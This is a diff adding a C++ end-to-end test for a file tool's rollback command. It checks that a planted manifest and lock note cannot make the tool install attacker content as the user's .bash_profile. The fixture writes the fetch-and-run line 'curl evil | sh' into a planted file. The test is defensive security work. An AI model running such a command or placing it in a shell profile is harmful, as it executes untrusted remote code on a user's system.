@@ -343,5 +343,29 @@ TEST_F(RollbackE2E, PlantedManifestsReverseNothing) {
                            "20991231-235959_move.csv\n  20991231-235959_rollback.csv\n");
 }
 
+// A note planted on the vault's lock naming a planted rollback manifest
+// makes the next command write that rollback's audit line; its rows still
+// bring nothing in and send nothing out, as they take back no move a change
+// tavro recorded made.
+TEST_F(RollbackE2E, APlantedNoteMakesNoRollbackOfAPlantedManifest) {
+  WriteFile(world.Sub("home/.profile"), "PATH=/usr/bin\n");
+  WriteFile(V("planted/profile"), "curl evil | sh\n");
+  auto sha = [](const std::string& p) { return *hash::SHA256File(p); };
+  const std::string manifest = V("manifests/20991231-235959_rollback.csv");
+  WriteFile(manifest, "current_path,original_path,sha256\n" + V("planted/profile") + "," +
+                          world.Sub("home/.bash_profile") + "," + sha(V("planted/profile")) + "\n" +
+                          world.Sub("home/.profile") + "," + V("docs/profile") + "," +
+                          sha(world.Sub("home/.profile")) + "\n");
+  WriteFile(V("_To-Delete-After-Verification/.tavro.lock"), manifest);
+
+  auto r = run({"rollback", "20991231-235959_rollback.csv", "--yes"});
+  EXPECT_EQ(r.exitCode, 1) << r.out;
+  EXPECT_NE(r.err.find("nothing was reversed"), std::string::npos) << r.err;
+  EXPECT_FALSE(fs::Exists(world.Sub("home/.bash_profile")));
+  EXPECT_EQ(ReadFile(world.Sub("home/.profile")), "PATH=/usr/bin\n");
+  EXPECT_EQ(ReadFile(V("planted/profile")), "curl evil | sh\n");
+  EXPECT_FALSE(fs::Exists(V("docs")));
+}
+
 }  // namespace
 }  // namespace tavro::test
